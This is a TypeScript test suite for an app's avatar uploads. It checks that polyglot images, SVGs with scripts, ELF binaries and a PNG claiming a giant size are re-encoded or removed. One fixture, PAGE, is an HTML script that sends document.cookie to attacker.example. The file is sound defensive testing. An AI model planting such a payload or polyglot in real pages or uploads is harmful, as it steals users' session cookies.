// Avatar files: Storage keeps only what the backend decoded and drew again itself, and a profile never
// keeps the address of a file the check removed. Pure checks of the bytes first, then uploads by
// players through the Storage emulator, its rules and the triggers.
import assert from 'node:assert/strict';
import { crc32 } from 'node:zlib';
import { after, describe, it } from 'node:test';
import sharp from 'sharp';
import { doc, updateDoc } from 'firebase/firestore';
import { connectStorageEmulator, getStorage, ref, uploadBytes, type UploadMetadata } from 'firebase/storage';
import { bucket, db } from '../src/admin';
import { Collections } from '../../model/collections';
import { AVATAR_SIZE, reencodeAvatar } from '../src/domain/avatarPicture';
import { pictureTypeOf } from '../src/domain/pictureType';
import { REENCODED_MARK, REMOVED_AVATARS, REMOVED_TOKENS } from '../src/triggers/avatars';
import { closeApps, createProfile, eventually, exhaustBudget, PROJECT_ID, signInPlayer, TINY_PNG, uniqueId, type Player } from './helpers';

after(closeApps);

const bytes = (...parts: (string | number[] | Buffer)[]) =>
  Buffer.concat(parts.map((part) => (typeof part === 'string' ? Buffer.from(part, 'latin1') : Buffer.from(part))));

const PAGE = '<!DOCTYPE html><html><body><script>fetch("https://attacker.example/?c="+document.cookie)</script></body></html>';
const ELF = bytes([0x7f], 'ELF', [2, 1, 1, 0], new Array(56).fill(0));
const SVG = bytes('<svg xmlns="http://www.w3.org/2000/svg" width="8" height="8"><script>alert(1)</script></svg>');
const HEIF_HEADER = bytes([0, 0, 0, 0x18], 'ftypheic', [0, 0, 0, 0], 'mif1heic');

const drawn = (format: 'png' | 'gif' | 'webp' | 'jpeg' | 'tiff', width = 40, height = 30) =>
  sharp({ create: { width, height, channels: 3, background: '#3366cc' } })[format]().toBuffer();

/** A PNG chunk with its length and checksum. */
function pngChunk(type: string, data: Buffer): Buffer {
  const body = bytes(type, data);
  const length = Buffer.alloc(4);
  length.writeUInt32BE(data.length);
  const check = Buffer.alloc(4);
  check.writeUInt32BE(crc32(body));
  return Buffer.concat([length, body, check]);
}

/** A whole PNG with a text chunk holding a page, placed before its image data. */
async function pngWithPageInside(): Promise<Buffer> {
  const png = await drawn('png');
  const afterHeader = 8 + 25;
  return Buffer.concat([png.subarray(0, afterHeader), pngChunk('tEXt', bytes('Comment\0', PAGE)), png.subarray(afterHeader)]);
}

/** The 1×1 PNG with its header claiming 100,000 × 100,000 pixels. */
function pngClaimingGiantSize(): Buffer {
  const png = Buffer.from(TINY_PNG);
  png.writeUInt32BE(100_000, 16);
  png.writeUInt32BE(100_000, 20);
  png.writeUInt32BE(crc32(png.subarray(12, 29)), 29);
  return png;
}

async function assertCleanAvatar(picture: Buffer | undefined) {
  assert.ok(picture, 'a picture came out');
  const { format, width, height, exif, comments } = await sharp(picture).metadata();
  assert.deepEqual({ format, width, height }, { format: 'jpeg', width: AVATAR_SIZE, height: AVATAR_SIZE });
  assert.equal(exif, undefined);
  assert.equal(comments, undefined);
  assert.ok(!picture.includes('<script') && !picture.includes('html'), 'nothing of the page is left');
}

describe('picture signatures', () => {
  const cases: [string, Buffer, string | undefined][] = [
    ['a PNG', TINY_PNG, 'image/png'],
    ['a JPEG', bytes([0xff, 0xd8, 0xff, 0xe0, 0, 0x10], 'JFIF', [0]), 'image/jpeg'],
    ['a WebP', bytes('RIFF', [0x24, 0, 0, 0], 'WEBPVP8 '), 'image/webp'],
    ['a GIF', bytes('GIF89a', [1, 0, 1, 0]), 'image/gif'],
    ['a HEIC', HEIF_HEADER, 'image/heif'],
    ['a HEIF', bytes([0, 0, 0, 0x18], 'ftypmif1', [0, 0, 0, 0]), 'image/heif'],
    ['an AVIF', bytes([0, 0, 0, 0x1c], 'ftypavif', [0, 0, 0, 0]), undefined],
    ['an ELF program', ELF, undefined],
    ['an SVG', SVG, undefined],
    ['an HTML page', bytes(PAGE), undefined],
    ['a RIFF that is not WebP', bytes('RIFF', [0x24, 0, 0, 0], 'WAVEfmt '), undefined],
    ['the first half of a PNG signature', TINY_PNG.subarray(0, 4), undefined],
    ['an empty file', Buffer.alloc(0), undefined],
  ];
  for (const [name, head, type] of cases) {
    it(`${name} reads as ${type ?? 'no picture'}`, () => assert.equal(pictureTypeOf(head), type));
  }
});

describe('reencodeAvatar', () => {
  const polyglots: [string, () => Promise<Buffer>][] = [
    ['a PNG followed by a page', async () => bytes(await drawn('png'), PAGE)],
    ['a GIF followed by a page', async () => bytes(await drawn('gif'), PAGE)],
    ['a WebP followed by a page', async () => bytes(await drawn('webp'), PAGE)],
    ['a JPEG followed by a page', async () => bytes(await drawn('jpeg'), PAGE)],
    ['a PNG with a page in a text chunk', pngWithPageInside],
    ['a tall photo', () => drawn('jpeg', 600, 1200)],
  ];
  for (const [name, make] of polyglots) {
    it(`draws ${name} again as a bare ${AVATAR_SIZE} × ${AVATAR_SIZE} JPEG`, async () => {
      await assertCleanAvatar(await reencodeAvatar(await make()));
    });
  }

  const refused: [string, () => Buffer | Promise<Buffer>][] = [
    ['a HEIF header followed by a page', () => bytes(HEIF_HEADER, PAGE)],
    ['a PNG signature followed by a page', () => bytes(TINY_PNG.subarray(0, 16), PAGE)],
    ['a PNG cut short', () => TINY_PNG.subarray(0, 40)],
    ['a PNG that claims ten billion pixels', pngClaimingGiantSize],
    ['a TIFF, which sharp reads but an avatar never is', () => drawn('tiff')],
    ['an SVG with a script', () => SVG],
    ['an ELF program', () => ELF],
    ['an empty file', () => Buffer.alloc(0)],
  ];
  for (const [name, make] of refused) {
    it(`refuses ${name}`, async () => assert.equal(await reencodeAvatar(await make()), undefined));
  }
});

function storageOf(player: Player) {
  const storage = getStorage(player.app);
  const [host, port] = (process.env.FIREBASE_STORAGE_EMULATOR_HOST ?? '').split(':');
  connectStorageEmulator(storage, host!, Number(port));
  // Without these a refused upload is retried for minutes.
  storage.maxUploadRetryTime = 5000;
  storage.maxOperationRetryTime = 5000;
  return storage;
}

const avatarPath = (uid: string) => `avatars/${uid}`;
const avatarUrl = (uid: string, token: string) =>
  `http://${process.env.FIREBASE_STORAGE_EMULATOR_HOST}/v0/b/${PROJECT_ID}.appspot.com/o/avatars%2F${uid}?alt=media&token=${token}`;

/** Uploads as the app does; the token is the download token the upload gets, so its address is known before. */
function upload(player: Player, data: Buffer, token: string, metadata: UploadMetadata = { contentType: 'image/png' }) {
  const withToken = { ...metadata, customMetadata: { userId: player.uid, firebaseStorageDownloadTokens: token, ...metadata.customMetadata } };
  return uploadBytes(ref(storageOf(player), avatarPath(player.uid)), data, withToken);
}

const fileOf = (uid: string) => bucket().file(avatarPath(uid));
const stored = async (uid: string) => (await fileOf(uid).exists())[0];
const profileOf = async (uid: string) => (await db().collection(Collections.USERS).doc(uid).get()).data();
const pictureOf = async (uid: string) => {
  const profile = await profileOf(uid);
  return { avatar: profile?.avatar, avatarRef: profile?.avatarRef };
};

/** A player whose profile shows the avatar file of the upload with `token`. */
async function playerShowing(token: string) {
  const player = await signInPlayer();
  await createProfile(player.uid, { avatar: avatarUrl(player.uid, token), avatarRef: avatarPath(player.uid) });
  return player;
}

const removed = (uid: string) => eventually(async () => ((await stored(uid)) ? undefined : true), 30_000);
const reencoded = (uid: string) =>
  eventually(async () => ((await stored(uid)) && (await fileOf(uid).getMetadata())[0].metadata?.[REENCODED_MARK] === 'true' ? true : undefined), 30_000);
const pictureCleared = (uid: string) => eventually(async () => ((await profileOf(uid))?.avatar === '' ? true : undefined), 30_000);

describe('avatar uploads', () => {
  it('keeps a picture drawn again as a JPEG served inline, at the address the upload gave', async () => {
    const token = uniqueId('tok');
    const player = await playerShowing(token);
    await upload(player, await drawn('png', 500, 400), token);
    await reencoded(player.uid);
    const [metadata] = await fileOf(player.uid).getMetadata();
    assert.deepEqual(
      { type: metadata.contentType, disposition: metadata.contentDisposition },
      { type: 'image/jpeg', disposition: 'inline' },
    );
    const served = await fetch(avatarUrl(player.uid, token));
    assert.equal(served.status, 200);
    await assertCleanAvatar(Buffer.from(await served.arrayBuffer()));
    assert.deepEqual(await pictureOf(player.uid), { avatar: avatarUrl(player.uid, token), avatarRef: avatarPath(player.uid) });
  });

  it('replaces a picture followed by a page with the picture alone', async () => {
    const token = uniqueId('tok');
    const player = await playerShowing(token);
    await upload(player, bytes(await drawn('gif'), PAGE), token, { contentType: 'image/gif' });
    await reencoded(player.uid);
    const [kept] = await fileOf(player.uid).download();
    await assertCleanAvatar(kept);
  });

  const refused: [string, Buffer][] = [
    ['a HEIF header followed by a page', bytes(HEIF_HEADER, PAGE)],
    ['a PNG signature followed by a page', bytes(TINY_PNG.subarray(0, 16), PAGE)],
    ['an ELF program', ELF],
    ['an SVG with a script', SVG],
  ];
  for (const [name, data] of refused) {
    it(`removes ${name} labelled a picture and clears the profile that shows it`, async () => {
      const token = uniqueId('tok');
      const player = await playerShowing(token);
      await upload(player, data, token);
      await removed(player.uid);
      await pictureCleared(player.uid);
      assert.deepEqual(await pictureOf(player.uid), { avatar: '', avatarRef: '' });
    });
  }

  it('clears a profile that comes to show a removed upload after the file has gone', async () => {
    const token = uniqueId('tok');
    const player = await signInPlayer();
    await createProfile(player.uid);
    await upload(player, ELF, token);
    await removed(player.uid);
    const record = db().collection(REMOVED_AVATARS).doc(player.uid).collection(REMOVED_TOKENS).doc(token);
    await eventually(async () => ((await record.get()).exists ? true : undefined));
    await updateDoc(doc(player.db, Collections.USERS, player.uid), { avatar: avatarUrl(player.uid, token), avatarRef: avatarPath(player.uid) });
    await pictureCleared(player.uid);
  });

  it('removes an upload past the upload budget', async () => {
    const token = uniqueId('tok');
    const player = await playerShowing(token);
    await exhaustBudget(player.uid, 'avatarUpload');
    await upload(player, await drawn('png'), token);
    await removed(player.uid);
    await pictureCleared(player.uid);
  });

  it('leaves a profile that shows another upload of the file', async () => {
    const player = await playerShowing('a-later-upload');
    await upload(player, ELF, uniqueId('tok'));
    await removed(player.uid);
    // The removal of a second bad upload comes after the first one's: by then the first is done.
    await upload(player, ELF, uniqueId('tok'));
    await removed(player.uid);
    assert.deepEqual(await pictureOf(player.uid), { avatar: avatarUrl(player.uid, 'a-later-upload'), avatarRef: avatarPath(player.uid) });
  });

  it('never stores an SVG labelled as one', async () => {
    const player = await signInPlayer();
    await assert.rejects(upload(player, SVG, uniqueId('tok'), { contentType: 'image/svg+xml' }), { code: 'storage/unauthorized' });
    assert.equal(await stored(player.uid), false);
  });
});
